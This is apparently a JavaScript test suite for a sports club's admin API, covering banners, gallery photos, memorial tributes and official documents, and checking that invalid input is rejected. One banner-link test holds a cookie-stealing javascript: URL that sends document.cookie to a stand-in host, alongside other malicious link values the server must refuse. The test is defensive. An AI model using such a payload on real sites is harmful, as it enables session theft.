import { describe, it } from 'node:test';
import assert from 'node:assert/strict';
import { sessaoDeTeste } from './lib/sessaoDeTeste.mjs';

const AGORA = Date.UTC(2026, 5, 1, 12, 0);
const { call: chamar, sessao } = sessaoDeTeste(AGORA);

const PNG = new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 0]);
const PDF = new TextEncoder().encode('%PDF-1.4 x');

/** @param {string} path @param {Parameters<typeof chamar>[1]} [init] */
async function lerJson(path, init) {
  const res = await chamar(path, init);
  assert.ok(res.ok, `${path}: ${res.status} ${await res.clone().text()}`);
  return res.status === 204 ? null : res.json();
}

/** @param {Record<string, string>} campos @param {Record<string, [Uint8Array<ArrayBuffer>, string, string]>} [ficheiros] */
function formulario(campos, ficheiros = {}) {
  const form = new FormData();
  for (const [k, v] of Object.entries(campos)) form.append(k, v);
  for (const [k, [bytes, nome, tipo]] of Object.entries(ficheiros))
    form.append(k, new Blob([bytes], { type: tipo }), nome);
  return form;
}

/**
 * @param {Response} res @param {number} status
 * @param {string} [campo] the field the problem must name in its `errors`
 */
async function assertProblema(res, status, campo) {
  assert.equal(res.status, status, await res.clone().text());
  const corpo = await res.json();
  assert.ok(typeof (corpo.detail ?? corpo.title ?? corpo.message) === 'string', JSON.stringify(corpo));
  if (campo !== undefined) assert.deepEqual(Object.keys(corpo.errors ?? {}), [campo]);
}

/** @param {string} caminho */
const imagem = (caminho) => fetch(`${sessao.url}/api/Files/imagens/${caminho}`);

/** @param {Record<string, string>} [extra] */
function formBanner(extra = {}) {
  return formulario({
    Id: '2',
    Titulo: 'Dérbi',
    Conteudo: '',
    Principal: 'false',
    IsImageOnly: 'false',
    Status: '0',
    'Url.TipoLink': '1',
    'Url.Titulo': 'Saiba mais',
    'Url.Url': 'https://x.ao',
    ...extra,
  });
}

describe('banners', () => {
  it('seeds one of each state, a picture missing and one phone picture', async () => {
    const banners = await lerJson('/api/Banner');
    assert.deepEqual(
      banners.map((/** @type {any} */ b) => [
        b.id,
        b.status,
        b.titulo,
        b.dataInicio !== null,
        b.dataFim !== null,
      ]),
      [
        [1, 0, 'Sócio, renova a tua quota', false, false],
        [2, 0, 'Dérbi do Namibe no domingo', true, false],
        [3, 0, 'Campanha de Verão', true, true],
        [4, 1, 'Escolinha de futebol', false, false],
        [5, 0, null, false, false],
      ],
    );
    assert.ok(Date.parse(banners[1].dataInicio) > AGORA);
    assert.ok(Date.parse(banners[2].dataFim) < AGORA);
    assert.equal((await imagem('banner/1')).status, 200);
    assert.equal((await imagem('banner/3')).status, 404);
    assert.equal((await imagem('banner/5/mobile')).status, 200);
    assert.equal((await imagem('banner/1/mobile')).status, 404);
  });

  it('creates a titled banner without a picture, and an image-only one with both pictures', async () => {
    const comTitulo = formBanner({ DataInicio: '2026-06-02T09:00:00.000Z' });
    comTitulo.delete('Id');
    const criado = await lerJson('/api/Banner/Create', { form: comTitulo });
    assert.equal(criado.dataInicio, '2026-06-02T09:00:00.000Z');
    assert.equal((await imagem(`banner/${criado.id}`)).status, 404);
    const soImagem = formulario(
      {
        Titulo: '',
        Conteudo: '',
        Principal: 'false',
        IsImageOnly: 'true',
        Status: '0',
        'Url.TipoLink': '0',
        'Url.Titulo': '',
        'Url.Url': '',
      },
      { filePublic: [PNG, 'd.png', 'image/png'], filePublicMobile: [PNG, 'm.png', 'image/png'] },
    );
    const outro = await lerJson('/api/Banner/Create', { form: soImagem });
    assert.equal((await imagem(`banner/${outro.id}/mobile`)).status, 200);
  });

  it('edits the record, the status and only the picture sent', async () => {
    await lerJson('/api/Banner', { method: 'PUT', form: formBanner({ Titulo: 'Novo' }) });
    await lerJson('/api/Banner/Status', { method: 'PUT', form: formulario({ Id: '2', Status: '1' }) });
    const form = formulario({ Id: '2' }, { filePublicMobile: [PNG, 'm.png', 'image/png'] });
    await lerJson('/api/Banner/Capa', { method: 'PUT', form });
    const b = (await lerJson('/api/Banner')).find((/** @type {any} */ x) => x.id === 2);
    assert.deepEqual([b.titulo, b.status, b.dataInicio, b.capa], ['Novo', 1, null, 'derbi.png']);
    assert.equal((await imagem('banner/2/mobile')).status, 200);
  });

  it('refuses what the real server refuses', async () => {
    await assertProblema(
      await chamar('/api/Banner', { method: 'PUT', form: formBanner({ Status: '3' }) }),
      400,
      'Status',
    );
    await assertProblema(
      await chamar('/api/Banner', { method: 'PUT', form: formBanner({ Titulo: ' ' }) }),
      400,
      'Titulo',
    );
    await assertProblema(
      await chamar('/api/Banner', { method: 'PUT', form: formBanner({ DataFim: '2026-06-02T09:00:00' }) }),
      400,
      'DataFim',
    );
    await assertProblema(await chamar('/api/Banner', { method: 'PUT', form: formBanner({ Id: '99' }) }), 404);
    await assertProblema(
      await chamar('/api/Banner/Capa', { method: 'PUT', form: formulario({ Id: '2' }) }),
      400,
    );
    const texto = formulario(
      { Id: '2' },
      { filePublic: [new TextEncoder().encode('<svg/>'), 'x.png', 'image/png'] },
    );
    await assertProblema(await chamar('/api/Banner/Capa', { method: 'PUT', form: texto }), 400, 'filePublic');
    await assertProblema(await chamar('/api/Banner/99', { method: 'DELETE' }), 404);
  });

  // The site and the apps open the link: an internal one is a site path, an external one a web address.
  for (const [tipo, url] of /** @type {const} */ ([
    ['1', 'javascript:fetch("//x.example/"+document.cookie)'],
    ['1', 'https://user:senha@example.ao/x'],
    ['1', '/loja'],
    ['0', 'javascript:alert(1)'],
    ['0', '//x.example/loja'],
    ['0', 'https://x.example/loja'],
  ])) {
    it(`refuses the ${tipo === '1' ? 'external' : 'internal'} link "${url}", naming the field`, async () => {
      for (const [path, method] of /** @type {const} */ ([
        ['/api/Banner/Create', 'POST'],
        ['/api/Banner', 'PUT'],
      ])) {
        const res = await chamar(path, {
          method,
          form: formBanner({ 'Url.TipoLink': tipo, 'Url.Url': url }),
        });
        assert.equal(res.status, 400, path);
        assert.ok((await res.json()).errors['Url.Url'], path);
      }
      const guardado = (await lerJson('/api/Banner')).find((/** @type {any} */ b) => b.id === 2);
      assert.equal(guardado.url.url, 'https://bilhetes.corvela.ao');
    });
  }

  it('keeps an internal path and an external address, trimmed', async () => {
    await lerJson('/api/Banner', {
      method: 'PUT',
      form: formBanner({ 'Url.TipoLink': '0', 'Url.Url': ' /loja ' }),
    });
    const interno = (await lerJson('/api/Banner')).find((/** @type {any} */ b) => b.id === 2);
    assert.deepEqual(interno.url, { tipoLink: 0, titulo: 'Saiba mais', url: '/loja' });
    await lerJson('/api/Banner', { method: 'PUT', form: formBanner() });
    const externo = (await lerJson('/api/Banner')).find((/** @type {any} */ b) => b.id === 2);
    assert.equal(externo.url.url, 'https://x.ao');
  });

  it('deletes a banner with its pictures', async () => {
    assert.equal((await chamar('/api/Banner/5', { method: 'DELETE' })).status, 204);
    assert.deepEqual(
      (await lerJson('/api/Banner')).map((/** @type {any} */ b) => b.id),
      [1, 2, 3, 4],
    );
    assert.equal((await imagem('banner/5/mobile')).status, 404);
  });
});

describe('gallery', () => {
  it('adds a photo without picture, replaces a picture and deletes', async () => {
    const nova = await lerJson('/api/Galeria/Create', { form: formulario({ Descricao: 'Festa' }) });
    assert.equal((await imagem(`galeria/${nova.id}`)).status, 404);
    const form = formulario(
      { Id: String(nova.id), Descricao: 'Festa 2' },
      { FilePublic: [PNG, 'f.png', 'image/png'] },
    );
    await lerJson('/api/Galeria', { method: 'PUT', form });
    assert.equal((await imagem(`galeria/${nova.id}`)).headers.get('content-type'), 'image/png');
    assert.equal((await lerJson('/api/Galeria')).at(-1).descricao, 'Festa 2');
    assert.equal((await chamar(`/api/Galeria/${nova.id}`, { method: 'DELETE' })).status, 204);
    assert.equal((await imagem('galeria/4')).status, 404);
  });

  it('refuses a blank description, a picture that is not one and an unknown id', async () => {
    await assertProblema(await chamar('/api/Galeria/Create', { form: formulario({ Descricao: '  ' }) }), 400);
    const falsa = formulario({ Descricao: 'x' }, { FilePublic: [PDF, 'f.png', 'image/png'] });
    await assertProblema(await chamar('/api/Galeria/Create', { form: falsa }), 400);
    const form = formulario({ Id: '99', Descricao: 'x' });
    await assertProblema(await chamar('/api/Galeria', { method: 'PUT', form }), 404);
  });
});

describe('tributes', () => {
  const campos = {
    NomeCompleto: 'Ana',
    Funcao: '',
    DataNascimento: '1970-01-01T00:00:00.000Z',
    DataMorte: '2020-12-31T00:00:00.000Z',
  };

  it('creates without biography, edits and serves the dates without zone', async () => {
    const criada = await lerJson('/api/InMemoria/Create', { form: formulario(campos) });
    assert.deepEqual(
      [criada.dataNascimento, criada.dataMorte, criada.biografia, criada.funcao],
      ['1970-01-01T00:00:00', '2020-12-31T00:00:00', null, null],
    );
    await lerJson('/api/InMemoria', {
      method: 'PUT',
      form: formulario({ Id: '1', ...campos, Biografia: '' }),
    });
    const editada = (await lerJson('/api/InMemoria')).find((/** @type {any} */ h) => h.id === 1);
    assert.equal(editada.biografia, null);
    assert.equal((await imagem('memoria/1')).status, 200);
    assert.equal((await imagem('memoria/2')).status, 404);
  });

  it('refuses a date that is not a calendar date and an edit without its biography key', async () => {
    const form = formulario({ ...campos, DataMorte: '2020-12-31T10:00:00Z' });
    await assertProblema(await chamar('/api/InMemoria/Create', { form }), 400);
    await assertProblema(
      await chamar('/api/InMemoria', { method: 'PUT', form: formulario({ Id: '1', ...campos }) }),
      400,
    );
    assert.equal((await chamar('/api/InMemoria/2', { method: 'DELETE' })).status, 204);
    await assertProblema(await chamar('/api/InMemoria/2', { method: 'DELETE' }), 404);
  });
});

describe('official documents', () => {
  it('uploads a draft, dated now, and deletes it', async () => {
    const form = formulario(
      { Titulo: 'Acta', Publicado: 'false' },
      { FilePublic: [PDF, 'acta.pdf', 'application/pdf'] },
    );
    const doc = await lerJson('/api/DocumentoOficial/Create', { form });
    assert.deepEqual(
      [doc.contentType, doc.publicado, doc.categoria, doc.dataPublicacao],
      ['application/pdf', false, null, new Date(AGORA).toISOString()],
    );
    assert.equal((await chamar(`/api/DocumentoOficial/${doc.id}`, { method: 'DELETE' })).status, 204);
    assert.equal((await lerJson('/api/DocumentoOficial')).length, 3);
  });

  it('refuses a file whose bytes are not of its extension, a missing file and a blank title', async () => {
    const falso = formulario(
      { Titulo: 'x', Publicado: 'true' },
      { FilePublic: [PNG, 'x.docx', 'application/octet-stream'] },
    );
    await assertProblema(await chamar('/api/DocumentoOficial/Create', { form: falso }), 400);
    const exe = formulario(
      { Titulo: 'x', Publicado: 'true' },
      { FilePublic: [PDF, 'x.exe', 'application/pdf'] },
    );
    await assertProblema(await chamar('/api/DocumentoOficial/Create', { form: exe }), 400);
    await assertProblema(
      await chamar('/api/DocumentoOficial/Create', { form: formulario({ Titulo: 'x', Publicado: 'true' }) }),
      400,
    );
    const semTitulo = formulario(
      { Titulo: ' ', Publicado: 'true' },
      { FilePublic: [PDF, 'a.pdf', 'application/pdf'] },
    );
    await assertProblema(await chamar('/api/DocumentoOficial/Create', { form: semTitulo }), 400);
  });
});
